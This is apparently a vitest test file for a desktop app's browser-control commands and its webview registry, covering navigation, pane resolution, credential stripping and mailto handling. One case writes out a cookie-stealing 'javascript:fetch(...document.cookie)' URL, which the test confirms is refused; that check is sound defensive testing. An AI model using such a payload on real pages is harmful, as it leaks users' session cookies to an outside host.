import { describe, expect, it } from 'vitest';
import { applyBrowserControl } from './browser-control';
import { findTabByWebContentsId, getWebview, registerWebview, unregisterWebview, type WebviewHandle } from './webview-registry';
import type { WorkspaceTab } from '../workspace/model/layout-model';

function handle(id: number | (() => number), calls: string[] = []): WebviewHandle {
  const rec = (name: string) => (arg?: unknown) => void calls.push(arg === undefined ? name : `${name} ${String(arg)}`);
  return {
    loadURL: rec('load'),
    reload: rec('reload'),
    goBack: rec('back'),
    goForward: rec('forward'),
    getURL: () => '',
    stop: rec('stop'),
    findInPage: rec('find'),
    stopFindInPage: rec('stopFind'),
    openDevTools: rec('devtools'),
    closeDevTools: rec('closeDevtools'),
    isDevToolsOpened: () => false,
    getWebContentsId: typeof id === 'number' ? () => id : id,
    openFind: rec('openFind'),
    focus: rec('focus'),
  };
}

const leaf = (paneId: string, tabs: Array<{ id: string; kind: string }>) => ({ kind: 'leaf', paneId, tabs, activeTabId: tabs[0].id });
/**
 * One workspace tab split in two: P1 shows browser b1 and P2 a terminal, so a message naming P2
 * finds its pane but no browser in it.
 */
const tabs = [
  { id: 't1', title: '', activePaneId: 'P1', zoomedPaneId: null, root: { kind: 'branch', branchId: 's', direction: 'row', ratio: 0.5, a: leaf('P1', [{ id: 'b1', kind: 'browser' }]), b: leaf('P2', [{ id: 'term', kind: 'terminal' }]) } },
] as unknown as WorkspaceTab[];

describe('browser control from the command line', () => {
  it.each([
    ['a navigate to a web address in the last browser', { type: 'browser', op: 'navigate', url: 'https://example.com' }, ['load https://example.com'], ['P1 b1 https://example.com'], []],
    ['a navigate to an address with a password in it loads it, and keeps it without', { type: 'browser', op: 'navigate', url: 'http://ada:s3cret@127.0.0.1:8080/x' }, ['load http://ada:s3cret@127.0.0.1:8080/x'], ['P1 b1 http://127.0.0.1:8080/x'], []],
    ['back in the named pane', { type: 'browser', op: 'back', paneId: 'P1' }, ['back'], [], []],
    ['a script address is refused', { type: 'browser', op: 'navigate', url: 'javascript:fetch("//x?"+document.cookie)' }, [], [], []],
    ['a mail address goes to the system', { type: 'browser', op: 'navigate', url: 'mailto:a@b.c' }, [], [], ['mailto:a@b.c']],
    ['a pane that shows no browser drops it', { type: 'browser', op: 'reload', paneId: 'P2' }, [], [], []],
    ['the browser named by the id that automate answered with', { type: 'browser', op: 'navigate', url: 'https://example.com/b', paneId: 'b1' }, ['load https://example.com/b'], ['P1 b1 https://example.com/b'], []],
    ['reload in the browser named by its own id', { type: 'browser', op: 'reload', paneId: 'b1' }, ['reload'], [], []],
    ['a terminal named by its own id drops it', { type: 'browser', op: 'reload', paneId: 'term' }, [], [], []],
    ['an id that names nothing drops it', { type: 'browser', op: 'reload', paneId: 'gone' }, [], [], []],
    ['an unknown operation drops it', { type: 'browser', op: 'eval', url: 'x' }, [], [], []],
  ])('%s', (_name, message, calls, stored, external) => {
    const seen: string[] = [];
    const urls: string[] = [];
    const opened: string[] = [];
    registerWebview('b1', handle(1, seen));
    applyBrowserControl(message, {
      tabs: () => tabs,
      lastActiveBrowserPane: () => 'P1',
      getWebview,
      setTabBrowserUrl: (p, t, u) => urls.push(`${p} ${t} ${u}`),
      openExternal: (u) => opened.push(u),
    });
    unregisterWebview('b1');
    expect(seen).toEqual(calls);
    expect(urls).toEqual(stored);
    expect(opened).toEqual(external);
  });
});

describe('the web view registry', () => {
  it('finds a page by its id in registration order, skipping pages that cannot say', () => {
    // The first entry throws on lookup; the search has to go on to b instead of failing.
    registerWebview('a', handle(() => {
      throw new Error('not attached');
    }));
    registerWebview('b', handle(7));
    // Shares id 7 with b, so the answer b below shows that the earlier registration wins.
    registerWebview('c', handle(7));
    expect(findTabByWebContentsId(7)).toBe('b');
    expect(findTabByWebContentsId(8)).toBeUndefined();
    // Keeps the handle with id 7 while b is registered again with id 9. Unregistering with the old
    // handle must then change nothing: 9 still finds b, and 7 now falls through to c.
    const stale = getWebview('b')!;
    registerWebview('b', handle(9));
    unregisterWebview('b', stale); // an old handle does not remove its replacement
    expect(findTabByWebContentsId(9)).toBe('b');
    expect(findTabByWebContentsId(7)).toBe('c');
    for (const id of ['a', 'b', 'c']) unregisterWebview(id);
    expect(getWebview('c')).toBeUndefined();
  });
});
